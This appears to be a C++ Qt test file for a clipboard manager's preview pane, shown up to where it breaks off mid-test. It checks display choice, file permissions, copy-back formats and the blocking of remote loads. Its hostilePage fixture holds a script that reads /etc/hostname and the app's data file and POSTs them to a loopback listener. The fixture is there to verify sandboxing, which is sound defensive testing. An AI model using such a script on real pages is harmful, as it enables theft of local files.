#include "app/TfrmMain.h"
#include "app/paste/CopyBackController.h"
#include "app/preview/PreviewController.h"
#include "core/AppContext.h"
#include "core/ScrambledFile.h"
#include "core/SideFiles.h"
#include "core/items/FileNames.h"
#include "files/FolderArchive.h"
#include "files/ZipArchive.h"
#include "formats/html/HtmlFormat.h"
#include "formats/rtf/RtfReader.h"
#include "platform/fake/FakeClipboard.h"
#include "platform/fake/FakeDesktop.h"
#include "platform/fake/FakeShell.h"
#include "platform/fake/RecordingSound.h"
#include "platform/fake/ScriptedDialogs.h"
#include "storage/ItemTableFile.h"
#include "support/LoopbackHttp.h"
#include "support/PreviewProgram.h"
#include "support/TempFolder.h"
#include "views/ItemGrid.h"
#include "views/TableView.h"
#include "views/model/GridModel.h"
#include "views/preview/PageView.h"
#include "views/preview/PictureView.h"
#include "views/preview/PreviewPageUrl.h"
#include "views/preview/PreviewPane.h"
#include "views/preview/WebEngineSetup.h"

#include <QApplication>
#include <QCheckBox>
#include <QGroupBox>
#include <QListWidget>
#include <QMediaPlayer>
#include <QPainter>
#include <QPdfDocument>
#include <QPdfView>
#include <QPdfWriter>
#include <QSignalSpy>
#include <QSlider>
#include <QTcpServer>
#include <QTest>
#include <QTextBlock>
#include <QTextBrowser>
#include <QTimer>
#include <QToolButton>
#include <QTreeWidget>

#include <sys/stat.h>

namespace {

// A page that, were it let, would run a script, read local files and reach the listener in every
// way a page can without one.
QByteArray hostilePage(const LoopbackHttp &listener, const QString &tableFile)
{
    const QByteArray at = listener.address(QString()).toLatin1();
    return "<html><head><title>untouched</title>"
           "<meta http-equiv=\"refresh\" content=\"0;url="
           + at
           + "/refresh\">"
             "<link rel=\"stylesheet\" href=\""
           + at + "/style.css\"><link rel=\"prefetch\" href=\"" + at
           + "/prefetch\">"
             "</head><body><p>hostile page</p>"
             "<img src=\""
           + at
           + "/pixel.png\"><img src=\"file:///etc/hostname\"><img src=\"hostname.png\">"
             "<div style=\"background: url("
           + at
           + "/background.png)\">x</div>"
             "<iframe src=\""
           + at
           + "/frame\"></iframe><iframe src=\"file:///etc/\"></iframe>"
             "<object data=\""
           + at + "/object\"></object><video src=\"" + at
           + "/video.mp4\" autoplay></video>"
             "<script>document.title = 'ran';"
             "function read(url) { var r = new XMLHttpRequest(); r.open('GET', url, false); r.send(); return "
             "r.responseText; }"
             "var loot = read('file:///etc/hostname') + read('"
           + QUrl::fromLocalFile(tableFile).toEncoded()
           + "');"
             "fetch('"
           + at
           + "/fetch', {method: 'POST', body: loot});"
             "new WebSocket('"
           + at.sliced(4).prepend("ws")
           + "/socket');"
             "window.open('"
           + at
           + "/window');</script>"
             "</body></html>";
}

} // namespace

// QtTest runs the private slots in the order declared here, not in the order of the definitions
// below, and pairs a function with its "_data" twin by name. Tests on the shared program therefore
// see what earlier slots left in it.
class TestPreviewPane : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase()
    {
        ::umask(022); // the common desktop default, which would leave new files readable by all
        // Made after the umask is set, so the files the program creates are subject to it.
        m_program = std::make_unique<PreviewProgram>();
        QVERIFY(m_program->start());
    }
    void cleanupTestCase() { m_program.reset(); }

    void displayChoice_data();
    void displayChoice();
    void htmlItemPageIsWritten_data();
    void htmlItemPageIsWritten();
    void sameRowTwiceIsShownOnce();
    void folderTree();
    void clickDuringAPreviewWaitsForIt();
    void versionList();
    void textLinksOpenWithTheShell();
    void downloadsAreRefused();
    void hostilePageStaysInside_data();
    void hostilePageStaysInside();
    void webAddressLoadsItsPageAlone();
    void aWebAddressThatCannotLoadSaysWhy_data();
    void aWebAddressThatCannotLoadSaysWhy();
    void emailAddressAsksForTheForm();
    void favoriteAndProtectedCells();
    void copyBack_data();
    void copyBack();
    void longTextGoesInWhole();
    void anyTextShapeIsShown_data();
    void anyTextShapeIsShown();
    void copyBackOfHtml();
    void copyBackOfRichText();
    void pictureQuestionCancelledCopiesNothing();
    void officeDocumentWithConverter();
    void officeConversionGivesWayToTheNextItem();
    void zippedSideFiles();
    void mediaPlayer_data();
    void mediaPlayer();
    void halfConvertedFolderShowsEveryItem_data();
    void halfConvertedFolderShowsEveryItem();
    void aFileNamedAsAFoldersArchiveIsNotIts_data();
    void aFileNamedAsAFoldersArchiveIsNotIts();

private:
    std::unique_ptr<PreviewProgram> m_program;
};

void TestPreviewPane::displayChoice_data()
{
    // Each row names an item, the displays expected for it in order, and optionally the first line
    // of the text box. An empty text means that line is not compared.
    QTest::addColumn<QString>("caption");
    QTest::addColumn<QStringList>("displays");
    QTest::addColumn<QString>("text"); // the text box's first line, when it matters

    const QString cannot = QStringLiteral("Cannot preview this file");
    QTest::newRow("plain text") << "plain words" << QStringList{"mClipboardItemContent"} << "plain words";
    QTest::newRow("rich text") << "Dear reader" << QStringList{"mClipboardItemContent"} << "Dear reader";
    QTest::newRow("HTML item") << "caf\u00e9" << QStringList{"wbClipboardItem"} << "";
    QTest::newRow("web address") << "http://127.0.0.1:9/" << QStringList{"wbClipboardItem"} << "";
    QTest::newRow("e-mail address: nothing here") << "someone@example.org" << QStringList{} << "";
    // The caption is an absolute path, so the row can only be built once the shared program has
    // its folder.
    QTest::newRow("text whose caption is a folder")
        << m_program->data(QStringLiteral("photos")) << QStringList{"tvItem"} << "";
    QTest::newRow("picture") << "image1.png" << QStringList{"imgClipboardItem"} << "";
    QTest::newRow("text file") << "notes.txt" << QStringList{"mClipboardItemContent"} << "File Content:";
    QTest::newRow("folder") << "photos" << QStringList{"tvItem"} << "";
    QTest::newRow("side file deleted") << "gone.pdf" << QStringList{} << "";
    QTest::newRow("binary file") << "blob.bin" << QStringList{"mClipboardItemContent"} << cannot;
    // The name ends in .dat, so only the content can tell that this is an archive.
    QTest::newRow("zip archive by its content")
        << "bundle.dat" << QStringList{"mClipboardItemContent"} << "File Content:";
    QTest::newRow("office file, no converter") << "report.docx" << QStringList{"mClipboardItemContent"} << cannot;
    QTest::newRow("media file") << "tone.wav" << QStringList{"mpClipboardItem"} << "";
    // Two displays at once: the browser and, with it, the text box holding the file's text.
    QTest::newRow("web page file: browser over its text")
        << "page.html" << QStringList{"mClipboardItemContent", "wbClipboardItem"} << "File Content:";
    QTest::newRow("RTF file") << "letter.rtf" << QStringList{"mClipboardItemContent"} << "File Content:";
}

void TestPreviewPane::displayChoice()
{
    QFETCH(QString, caption);
    QFETCH(QStringList, displays);
    QFETCH(QString, text);
    PreviewProgram &p = *m_program;
    const QByteArray oldPath = qgetenv("PATH");
    // Pointing PATH at an empty folder keeps an office converter installed on the machine from
    // being found, which would change the result for report.docx.
    qputenv("PATH", QFile::encodeName(p.tmp.folder(QStringLiteral("no-converter"))));
    p.click(caption);
    // Put back before the first check, because a failing QCOMPARE returns from the function at
    // once and would leave the changed PATH to later tests.
    qputenv("PATH", oldPath);
    QCOMPARE(p.shownDisplays(), displays);
    if (!text.isEmpty())
        QCOMPARE(p.textBox()->document()->firstBlock().text(), text);
    // The commands follow what is shown, also when nothing is.
    QVERIFY(p.window->findChild<QAction *>(QStringLiteral("dxNavBar1CopyClipboard"))->isEnabled());
    // Open and edit is enabled for each listed item except content type 5, even when the item's
    // side file is gone.
    QCOMPARE(p.window->findChild<QAction *>(QStringLiteral("dxNavBar1OpenEdit"))->isEnabled(),
             p.item(caption).contentType != 5);
    // Showing an item must leave the capture switch on.
    QVERIFY(p.child<QCheckBox>(QStringLiteral("cbActive"))->isChecked());
}

void TestPreviewPane::htmlItemPageIsWritten_data()
{
    QTest::addColumn<QString>("caption");
    QTest::addColumn<QString>("bodyText");
    QTest::newRow("with header") << "caf\u00e9"
                                 << "caf\u00e9 \u20ac";
    // This item lacks the StartHTML offset, so the start of its markup has to be found without it.
    QTest::newRow("without StartHTML") << "no header"
                                       << "bare";
}

void TestPreviewPane::htmlItemPageIsWritten()
{
    QFETCH(QString, caption);
    QFETCH(QString, bodyText);
    PreviewProgram &p = *m_program;
    p.click(caption);
    // The click has written the page here. permissions() also reports the rights of the current
    // user, so the User flags are masked out below and exactly the owner's read and write must
    // remain: no group, no others.
    QFile page(p.data(kSettingsFolder + QStringLiteral("hItem.html")));
    QVERIFY(page.open(QIODevice::ReadOnly));
    // Captured pages are the user's data: private whatever the umask.
    QCOMPARE(page.permissions() & ~(QFileDevice::ReadUser | QFileDevice::WriteUser),
             QFileDevice::ReadOwner | QFileDevice::WriteOwner);
    // The file must begin with the UTF-8 byte order mark and name the charset as well. Without
    // them the accented letter and the euro sign could be read in another encoding.
    const QByteArray bytes = page.readAll();
    QVERIFY(bytes.startsWith(
        "\xEF\xBB\xBF<HTML><HEAD><meta http-equiv=\"Content-Type\" content=\"text/html; charset=UTF-8\" /></head>"));
    PageView *browser = p.pane()->browser();
    QVERIFY(browser);
    QCOMPARE(browser->body(kPageWaitMs).text, bodyText);
    // The browser is given the address derived from the file's path, not the path as a file:
    // address.
    QCOMPARE(browser->url(), PreviewPageUrl(page.fileName()));
}

void TestPreviewPane::sameRowTwiceIsShownOnce()
{
    PreviewProgram &p = *m_program;
    p.click(QStringLiteral("plain words"));
    // Every showing empties the Temp folder first.
    const QString marker = p.tmp.write(QStringLiteral("data/kvScrapbookSettings/Temp/marker"), "m");
    // The same row, another column. The marker surviving shows that moving within a row does not
    // start a new showing.
    p.click(QStringLiteral("plain words"), int(ItemField::Notes));
    QVERIFY(QFileInfo::exists(marker));
    // An explicit refresh does show the same row again, so the marker disappears with the rest of
    // the Temp folder.
    p.window->findChild<PreviewController *>()->RefreshPreview();
    QVERIFY(!QFileInfo::exists(marker));
}

void TestPreviewPane::folderTree()
{
    PreviewProgram &p = *m_program;
    // A link inside the folder that leads back to the folder itself. A scan that entered links
    // would go round in it.
    QVERIFY(QFile::link(p.data(QStringLiteral("photos")), p.data(QStringLiteral("photos/loop"))));
    p.click(QStringLiteral("photos"));
    // The tree is complete when the click returns, so the link can go now. Removing it before the
    // checks keeps a failure from leaving it in the shared folder.
    QFile::remove(p.data(QStringLiteral("photos/loop")));
    auto *tree = p.child<QTreeWidget>(QStringLiteral("tvItem"));
    QCOMPARE(tree->topLevelItemCount(), 1);
    QTreeWidgetItem *root = tree->topLevelItem(0);
    QCOMPARE(root->text(0), QStringLiteral("photos"));
    QStringList children;
    // A slash marks an entry that has children in the tree. "a-sub/" holds a file, "b-sub" is a
    // folder with nothing listed under it, and "loop" would carry a slash had the scan entered it.
    for (int i = 0; i < root->childCount(); ++i)
        children << root->child(i)->text(0) + (root->child(i)->childCount() ? QStringLiteral("/") : QString());
    // Folders first, then files; a link to a folder is listed, not entered.
    QCOMPARE(children, QStringList({"a-sub/", "b-sub", "loop", "0-first.jpg"}));
    QVERIFY(root->child(0)->isExpanded());
    // Scanning is announced through the alerts, which are recorded here rather than read off the
    // screen.
    QVERIFY(p.alerts.shown.contains(QStringLiteral("Scanning folder...")));
}

// A folder is read with the events running: a click meanwhile is served after it, and the
// clicked item shows alone.
void TestPreviewPane::clickDuringAPreviewWaitsForIt()
{
    PreviewProgram &p = *m_program;
    // With a delay of 0 the timer fires as soon as events run, which is during the folder scan
    // started by the next line. The window as context drops the call if the window is gone by
    // then.
    QTimer::singleShot(0, p.window.get(), [&p] { p.click(QStringLiteral("plain words")); });
    p.click(QStringLiteral("photos"));
    // The waiting click may be served after the outer click has returned, hence the retry. The
    // list must hold the text box alone, with no tree left from the folder.
    QTRY_COMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
    QCOMPARE(p.textBox()->document()->firstBlock().text(), QStringLiteral("plain words"));
}

void TestPreviewPane::versionList()
{
    PreviewProgram &p = *m_program;
    p.click(QStringLiteral("image1.png"));
    // isHidden() tells whether the box itself was hidden, whatever the state of the widgets around
    // it.
    QVERIFY(p.child(QStringLiteral("gbVersions"))->isHidden());
    p.click(QStringLiteral("notes.txt"));
    auto *box = p.child<QGroupBox>(QStringLiteral("gbVersions"));
    QVERIFY(!box->isHidden());
    QCOMPARE(box->title(), QStringLiteral("Versions for: notes.txt"));
    auto *list = p.child<QListWidget>(QStringLiteral("lvVersions"));
    QStringList entries;
    for (int i = 0; i < list->count(); ++i)
        entries << list->item(i)->text();
    // The current file comes first, then the kept versions. The higher number is the older one:
    // entry 2 shows "oldest" below.
    QCOMPARE(entries, QStringList({"notes.txt", "1;notes.txt", "2;notes.txt"}));

    // The signals are emitted directly, so what is tested is the reaction to a chosen entry and
    // not the mouse handling of the list.
    emit list->itemClicked(list->item(2));
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("File Content:\noldest"));
    emit list->itemClicked(list->item(0));
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("File Content:\nline one\nline two\n"));
    emit list->itemDoubleClicked(list->item(0)); // the current file is not in the Versions folder
    QVERIFY(p.shell.opened.isEmpty());
    // Entry 1 does have a file in the Versions folder, so the double click hands exactly that file
    // to the shell.
    emit list->itemDoubleClicked(list->item(1));
    QCOMPARE(p.shell.opened,
             QList<QUrl>{QUrl::fromLocalFile(p.data(kSettingsFolder + QStringLiteral("Versions/1;notes.txt")))});
    // The shell belongs to the shared program. Its list is emptied because the next test compares
    // it as a whole.
    p.shell.opened.clear();
}

void TestPreviewPane::textLinksOpenWithTheShell()
{
    PreviewProgram &p = *m_program;
    p.click(QStringLiteral("plain words"));
    // find() returns a cursor selecting the match, or a null cursor when the text is absent.
    const QTextCursor link = p.textBox()->document()->find(QStringLiteral("www.example.org"));
    QVERIFY(!link.isNull());
    QCOMPARE(link.charFormat().anchorHref(), QStringLiteral("www.example.org"));
    emit p.textBox()->anchorClicked(QUrl(link.charFormat().anchorHref()));
    QCOMPARE(p.shell.opened, QList<QUrl>{QUrl(QStringLiteral("http://www.example.org"))});
    p.shell.opened.clear();
}

// A web address that leads to a file shows a note instead, and the file is not fetched.
void TestPreviewPane::downloadsAreRefused()
{
    // The attachment header and the binary type mark the answer as a download; 100 zero bytes
    // stand in for the file.
    LoopbackHttp server(LoopbackHttp::response("application/octet-stream", QByteArray(100, '\0'),
                                               "Content-Disposition: attachment; filename=download.bin\r\n"));
    PreviewProgram p;
    QVERIFY(p.start());
    // The item for the web address takes the server's address both as its caption and as its
    // content, so the click below can find it by that address.
    p.replaceItem(QStringLiteral("http://127.0.0.1:9/"), server.address(QStringLiteral("/download.bin")),
                  server.address(QStringLiteral("/download.bin")));
    p.click(server.address(QStringLiteral("/download.bin")));
    // That the address leads to a file is known only from the server's answer, after the click has
    // returned.
    QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"mClipboardItemContent"}, kPageWaitMs);
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("This is a link to a file, cannot preview"));
    // One request, the page load itself. A fetch of the file would add a second.
    QCOMPARE(server.requests, QList<QByteArray>{"GET /download.bin HTTP/1.1"});
}

void TestPreviewPane::hostilePageStaysInside_data()
{
    // The same page by two routes: as the content of a captured item, and as a file in the working
    // folder.
    QTest::addColumn<QString>("caption");
    QTest::newRow("captured HTML") << "caf\u00e9";
    QTest::newRow("web page file") << "page.html";
}

void TestPreviewPane::hostilePageStaysInside()
{
    QFETCH(QString, caption);
    // Declared before the program so that it outlives it and is still listening while the program
    // shuts down. The page also needs its address.
    LoopbackHttp listener;
    PreviewProgram p;
    const QString tableFile = p.data(kSettingsFolder + QStringLiteral("ClipboardContainer.stm"));
    const QByteArray page = hostilePage(listener, tableFile);
    // The file is replaced before the start, the captured item after it, because the item table is
    // there to be edited only then.
    p.tmp.write(QStringLiteral("data/page.html"), page);
    QVERIFY(p.start());
    p.replaceItem(QStringLiteral("caf\u00e9"), QStringLiteral("caf\u00e9"), htmlFormat(QString::fromUtf8(page)));
    p.click(caption);
    PageView *browser = p.pane()->browser();
    QVERIFY(browser);
    // Waits for the page to load. Its visible text starts with these 12 characters; what the other
    // elements add after them does not matter.
    QCOMPARE(browser->body(kPageWaitMs).text.left(12), QStringLiteral("hostile page"));
    // Long enough for the refresh, the frames and the pictures to have been asked for.
    QTest::qWait(2000);
    // Still the title from the markup, so the script's first statement did not run.
    QCOMPARE(browser->title(), QStringLiteral("untouched"));
    // Connections are counted rather than requests, so even one opened without sending anything
    // would show.
    QCOMPARE(listener.connections, 0);
    // Read a second time, since a refresh that had gone through would have replaced the page by
    // now.
    QCOMPARE(browser->body(kPageWaitMs).text.left(12), QStringLiteral("hostile page"));
    // A page under a file: address would share the scheme of the local files it refers to.
    QVERIFY(!browser->url().isLocalFile());
    // A window.open() that succeeded could show as a browser window of its own. The class is
    // matched by name, which spares this test the WebEngine headers.
    const QWidgetList windows = QApplication::topLevelWidgets();
    QVERIFY(std::none_of(windows.begin(), windows.end(),
                         [](QWidget *w) { return w->isVisible() && w->inherits("QWebEngineView"); }));
}

// A web address the user opens is the one place the browser may go: its page loads, nothing the
// page refers to does.
void TestPreviewPane::webAddressLoadsItsPageAlone()
{
    // Two servers, so that references to the page's own site and to a foreign one can be told
    // apart.
    LoopbackHttp elsewhere;
    LoopbackHttp site;
    const QByteArray here = site.address(QString()).toLatin1();
    const QByteArray there = elsewhere.address(QString()).toLatin1();
    // Set only now, because the body contains the addresses of both servers.
    site.setResponse(LoopbackHttp::response(
        "text/html", "<html><body><p>remote page</p><img src=\"/pixel.png\"><img src=\"" + there
                         + "/pixel.png\"><link rel=\"stylesheet\" href=\"" + here + "/style.css\"><iframe src=\""
                         + there + "/frame\"></iframe></body></html>"));
    // The address copied redirects to the page.
    LoopbackHttp redirect("HTTP/1.1 302 Found\r\nLocation: " + here
                          + "/page\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
    PreviewProgram p;
    QVERIFY(p.start());
    // The item holds the address of the redirecting server, so the page is reached only if the
    // browser may follow the redirect.
    p.replaceItem(QStringLiteral("http://127.0.0.1:9/"), redirect.address(), redirect.address());
    p.click(redirect.address());
    PageView *browser = p.pane()->browser();
    QVERIFY(browser);
    QCOMPARE(browser->body(kPageWaitMs).text.left(11), QStringLiteral("remote page"));
    // Gives requests for the picture, style sheet and frame time to arrive before the lists are
    // compared.
    QTest::qWait(1000);
    QCOMPARE(redirect.requests, QList<QByteArray>{"GET / HTTP/1.1"});
    // Only the page. Its own site's /pixel.png and /style.css are missing from the list, so coming
    // from the same site does not let a reference through.
    QCOMPARE(site.requests, QList<QByteArray>{"GET /page HTTP/1.1"});
    // The foreign server was not even connected to, neither for its picture nor for its frame.
    QCOMPARE(elsewhere.connections, 0);
}

// The engine's own error page would show blank (it needs scripts): the text box says why instead.
void TestPreviewPane::aWebAddressThatCannotLoadSaysWhy_data()
{
    QTest::addColumn<QString>("address");
    QTcpServer closed; // a port that was free a moment ago: nobody listens there
    closed.listen(QHostAddress::LocalHost);
    // Read before closing, as a server that no longer listens reports port 0.
    const quint16 port = closed.serverPort();
    closed.close();
    QTest::newRow("nobody listens") << QStringLiteral("http://127.0.0.1:%1/").arg(port);
    // The top-level name "invalid" is reserved and never resolves, so this fails on name lookup
    // where the row above fails on connecting.
    QTest::newRow("a name nobody knows") << "http://nowhere.invalid/";
}

void TestPreviewPane::aWebAddressThatCannotLoadSaysWhy()
{
    QFETCH(QString, address);
    PreviewProgram p;
    QVERIFY(p.start());
    p.replaceItem(QStringLiteral("http://127.0.0.1:9/"), address, address);
    p.click(address);
    QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"mClipboardItemContent"}, kPageWaitMs);
    const QString shown = p.textBox()->toPlainText();
    const QString prefix = QStringLiteral("Cannot load the page: ");
    // Being longer than the prefix means that a reason follows it. The wording comes from
    // elsewhere and is not compared, but a failure prints it.
    QVERIFY2(shown.startsWith(prefix) && shown.size() > prefix.size(), qPrintable(shown));
}

void TestPreviewPane::emailAddressAsksForTheForm()
{
    PreviewProgram &p = *m_program;
    // Has to exist before the click, since the signal is sent while the click is handled.
    QSignalSpy spy(p.pane(), &PreviewPane::emailFormRequested);
    p.click(QStringLiteral("someone@example.org"));
    QCOMPARE(spy.size(), 1);
    QCOMPARE(spy.first(), (QVariantList{QStringLiteral("someone@example.org"), false}));
    // Detaching is off for an address. An item whose side file is gone shows nothing either, yet
    // can be detached.
    QVERIFY(!p.window->findChild<QAction *>(QStringLiteral("dxNavBar1Detach"))->isEnabled());
}

void TestPreviewPane::favoriteAndProtectedCells()
{
    PreviewProgram &p = *m_program;
    const QString caption = QStringLiteral("plain words");
    // A favorite click takes effect before it returns, so the flag is read without waiting. The
    // second click sets it back for later tests.
    p.click(caption, int(ItemField::Favorite));
    QVERIFY(p.item(caption).favorite);
    p.click(caption, int(ItemField::Favorite));
    QVERIFY(!p.item(caption).favorite);
    p.click(caption, int(ItemField::Protected));
    QVERIFY(!p.item(caption).isProtected); // posted: handled after the click
    QTRY_VERIFY(p.item(caption).isProtected);
    // The second click undoes the first, and waiting for its result also keeps a posted change
    // from landing in a later test.
    p.click(caption, int(ItemField::Protected));
    QTRY_VERIFY(!p.item(caption).isProtected);
}

void TestPreviewPane::copyBack_data()
{
    QTest::addColumn<QString>("caption");
    QTest::addColumn<QStringList>("settings");
    // The expected clipboard formats as a plain int, because the type given in a row must match
    // the column's exactly. 0 means that nothing is copied.
    QTest::addColumn<int>("formats");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("file"); // relative to the working folder

    const int text = ClipboardPort::Text;
    const int files = ClipboardPort::FileList;
    QTest::newRow("plain text") << "plain words" << QStringList{} << text
                                << "plain words\nsecond line with www.example.org"
                                << "";
    QTest::newRow("web address: the caption") << "http://127.0.0.1:9/" << QStringList{} << text << "http://127.0.0.1:9/"
                                              << "";
    // The placeholder is needed because each row starts a program with a folder of its own, whose
    // path is not known here.
    QTest::newRow("folder path: the caption") << "{data}photos" << QStringList{} << text << "{data}photos"
                                              << "";
    QTest::newRow("file") << "notes.txt" << QStringList{} << files << ""
                          << "notes.txt";
    QTest::newRow("office file") << "report.docx" << QStringList{} << files << ""
                                 << "report.docx";
    QTest::newRow("folder") << "photos" << QStringList{} << files << ""
                            << "photos";
    // The next two rows copy the same item and differ only in GraphicsStore: with 2 the file is
    // dropped, with 1 the picture itself.
    QTest::newRow("picture as a file") << "image1.png" << QStringList{"GraphicsStore=2"} << files << ""
                                       << "image1.png";
    QTest::newRow("picture as a picture")
        << "image1.png" << QStringList{"GraphicsStore=1"} << int(ClipboardPort::Picture) << ""
        << "";
    QTest::newRow("side file deleted: nothing") << "gone.pdf" << QStringList{} << 0 << ""
                                                << "";
}

void TestPreviewPane::copyBack()
{
    QFETCH(QString, caption);
    QFETCH(QStringList, settings);
    QFETCH(int, formats);
    QFETCH(QString, text);
    QFETCH(QString, file);
    PreviewProgram p(settings);
    QVERIFY(p.start());
    // Both sides are filled in from this row's program, so the caption finds the item and the
    // expected text is its real path.
    caption.replace(QStringLiteral("{data}"), p.data());
    text.replace(QStringLiteral("{data}"), p.data());
    p.click(caption);
    // Read before the copy, to be compared with the count after it.
    const qint64 timesUsed = p.item(caption).timesUsed;
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    QCOMPARE(int(p.clipboard.content), formats);
    // A successful copy is a single write with all its formats together, and a failed one must
    // leave the clipboard untouched.
    QCOMPARE(p.clipboard.writes, formats ? 1 : 0);
    QCOMPARE(p.clipboard.plainText, text);
    QCOMPARE(p.clipboard.files, file.isEmpty() ? QStringList{} : QStringList{p.data(file)});
    // QImage compares unequal when the formats differ, so the picture from the file is first
    // converted to the format found on the clipboard.
    if (formats == ClipboardPort::Picture)
        QCOMPARE(p.clipboard.image, QImage(p.data(caption)).convertToFormat(p.clipboard.image.format()));
    // A copy that copied nothing leaves the item unused.
    QCOMPARE(p.item(caption).timesUsed, timesUsed + (formats ? 1 : 0));
    // None of these rows may lead to a question: the picture rows have GraphicsStore set, which
    // answers it beforehand.
    QVERIFY(p.dialogs.shown.isEmpty());
}

// A long text shows its start at once and the rest while the window goes on; a copy takes all.
void TestPreviewPane::longTextGoesInWhole()
{
    PreviewProgram &p = *m_program;
    p.click(QStringLiteral("long text"));
    // The text ends in a line break, which leaves an empty block after the last line: one block
    // more than there are lines. The last line itself is therefore the block before the last.
    QTRY_COMPARE_WITH_TIMEOUT(p.textBox()->document()->blockCount(), kLongTextLines + 1, 60000);
    QCOMPARE(p.textBox()->document()->lastBlock().previous().text(),
             QStringLiteral("a line of a long text, www.example.org"));

    // Leaving and returning makes the box start filling again. The copy follows at once, without
    // waiting for the rest, and must take the stored text and not the part shown so far.
    p.click(QStringLiteral("plain words"));
    p.click(QStringLiteral("long text"));
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    QString whole = p.item(QStringLiteral("long text")).theContent.toString();
    // What the clipboard is expected to hold: line feeds alone, and no break after the last line.
    whole.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
    whole.chop(1);
    // Sizes first, as a mismatch then prints two numbers. The texts are compared with QVERIFY so
    // that a failure does not print them.
    QCOMPARE(p.clipboard.plainText.size(), whole.size());
    QVERIFY(p.clipboard.plainText == whole);
}

void TestPreviewPane::anyTextShapeIsShown_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("shownWhole");
    // 200,000 times 5 characters plus 48,576 makes 1,048,576 without a single line break.
    QTest::newRow("1 MB in one line") << QStringLiteral("word ").repeated(200'000)
                                             + QStringLiteral("x").repeated(48'576)
                                      << true;
    // Seven characters each, 700,000 in all: well below the limit in size, but many lines.
    QTest::newRow("100,000 short lines") << QStringLiteral("short\r\n").repeated(100'000) << true;
    // Each line is 14 characters and a two-character break, so 187,500 of them make 3,000,000,
    // above the 2,000,000 that are shown.
    QTest::newRow("3 MB: its start") << QStringLiteral("a line of text\r\n").repeated(187'500) << false;
}

// However long its lines or itself, a text goes into the box while the window goes on; the box
// may show it shortened, a copy takes it whole.
void TestPreviewPane::anyTextShapeIsShown()
{
    QFETCH(QString, text);
    QFETCH(bool, shownWhole);
    PreviewProgram p;
    QVERIFY(p.start());
    p.replaceItem(QStringLiteral("long text"), QStringLiteral("shaped text"), text);
    p.click(QStringLiteral("shaped text"));
    const QString note = QStringLiteral("\nShowing the first 2,000,000 of 3,000,000 characters");
    // Long lines are broken for showing, nothing else changes.
    const auto withoutBreaks = [](QString text) { return text.remove(u'\r').remove(u'\n'); };
    // For the 3 MB text the first 2,000,000 characters are 125,000 whole lines of 16. Without
    // their breaks 1,750,000 characters are expected.
    const QString expected = withoutBreaks(text.left(shownWhole ? text.size() : 2'000'000));
    // Reads the box anew at each call, because it is still filling while the test waits.
    const auto shown = [&] {
        QString inBox = p.textBox()->toPlainText();
        // The note is taken off only where it is expected, so one added to a text shown whole
        // would make the comparison fail.
        if (!shownWhole && inBox.endsWith(note))
            inBox.chop(note.size());
        return withoutBreaks(inBox);
    };
    QTRY_COMPARE_WITH_TIMEOUT(shown().size(), expected.size(), 30000);
    QVERIFY(shown() == expected);
    // The note must stand at the end of a shortened text and be absent from one shown whole.
    QCOMPARE(p.textBox()->toPlainText().endsWith(note), !shownWhole);

    QString stored = text;
    stored.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    // Only a break at the very end is dropped; the one-line text has none and stays as it is. The
    // 3 MB text comes to 187,500 times 15, less 1: 2,812,499 characters, all of them copied though
    // fewer are shown.
    stored.chop(stored.endsWith(u'\n') ? 1 : 0);
    QCOMPARE(p.clipboard.plainText.size(), stored.size());
    QVERIFY(p.clipboard.plainText == stored);
}

void TestPreviewPane::copyBackOfHtml()
{
    PreviewProgram &p = *m_program;
    const QString caption = QStringLiteral("caf\u00e9");
    p.click(caption);
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    QCOMPARE(p.clipboard.content, ClipboardPort::Formats(ClipboardPort::Html | ClipboardPort::Text));
    QCOMPARE(p.clipboard.plainText, QStringLiteral("caf\u00e9 \u20ac"));
    // The body's markup behind the 97-byte header, every offset counted in UTF-8 bytes.
    const QByteArray markup = QStringLiteral("<b>caf\u00e9</b> \u20ac").toUtf8();
    // The markup is 16 bytes, with 2 for the accented letter and 3 for the euro sign. 97 + 16 + 2
    // for the closing line break gives 115, written as "00000115" because the header's length must
    // not depend on the number.
    const QByteArray end = QByteArray::number(97 + markup.size() + 2).rightJustified(8, '0');
    QCOMPARE(p.clipboard.htmlData, "Version:0.9\r\nStartHTML:00000097\r\nEndHTML:" + end
                                       + "\r\nStartFragment:00000097\r\nEndFragment:" + end + "\r\n" + markup + "\r\n");
}

void TestPreviewPane::copyBackOfRichText()
{
    PreviewProgram &p = *m_program;
    p.click(QStringLiteral("Dear reader"));
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    QCOMPARE(p.clipboard.content, ClipboardPort::Formats(ClipboardPort::RichText | ClipboardPort::Text));
    QCOMPARE(p.clipboard.plainText, QStringLiteral("Dear reader"));
    QTextDocument copied;
    // toHtml() writes the document's default font into its output, so the two must have the same
    // one before they can be compared.
    copied.setDefaultFont(p.textBox()->document()->defaultFont());
    ReadRtf(QString::fromLatin1(p.clipboard.rtfData), copied);
    QCOMPARE(copied.toHtml(), p.textBox()->document()->toHtml());
    // Two documents that had both lost the formatting would also compare equal, so the bold word
    // is checked by itself.
    QCOMPARE(copied.find(QStringLiteral("Dear")).charFormat().fontWeight(), int(QFont::Bold));
}

void TestPreviewPane::pictureQuestionCancelledCopiesNothing()
{
    PreviewProgram &p = *m_program;
    const QString caption = QStringLiteral("image1.png");
    p.click(caption);
    const qint64 timesUsed = p.item(caption).timesUsed;
    // Compared with a later reading and not with 0, since earlier tests have written to the shared
    // clipboard.
    const int writes = p.clipboard.writes;
    // Queued before the command, as the answer is taken while the command runs. With GraphicsStore
    // left unset, copying a picture asks how.
    p.dialogs.answers << Dialogs::Answer::Cancel;
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
